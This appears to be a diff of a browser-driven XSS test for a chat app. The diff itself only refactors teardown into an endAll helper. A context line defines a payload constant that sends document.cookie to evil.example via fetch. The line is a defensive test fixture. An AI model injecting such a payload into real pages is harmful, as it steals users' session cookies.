@@ -1,10 +1,10 @@
-import { mkdtempSync, rmSync } from "node:fs";
+import { mkdtempSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 import type { Page } from "puppeteer-core";
 import { afterAll, beforeAll, expect, test } from "vitest";
 import { type RunningEngine, startEngine } from "../engine";
-import { askHost, type Client, forget, signIn, startClient } from "./client";
+import { askHost, type Client, endAll, signIn, startClient } from "./client";
 import { CHANNEL_BOX, clickIn, messageWith, openChannel } from "./together-window";
 
 const steal = "globalThis.pwned = 1; top.pwned = 1; fetch('https://evil.example/' + document.cookie)";
@@ -87,14 +87,7 @@ beforeAll(async () => {
   await writer.waitForSelector(`${CHANNEL_BOX}:enabled`);
 });
 
-afterAll(async () => {
-  for (const client of clients) {
-    await client.stop();
-    forget(client);
-  }
-  await engine?.close();
-  rmSync(dataDir, { recursive: true, force: true });
-});
+afterAll(() => endAll(clients, engine, dataDir));
 
 /** What is wrong with the page after a message has been drawn. */
 const damage = () =>
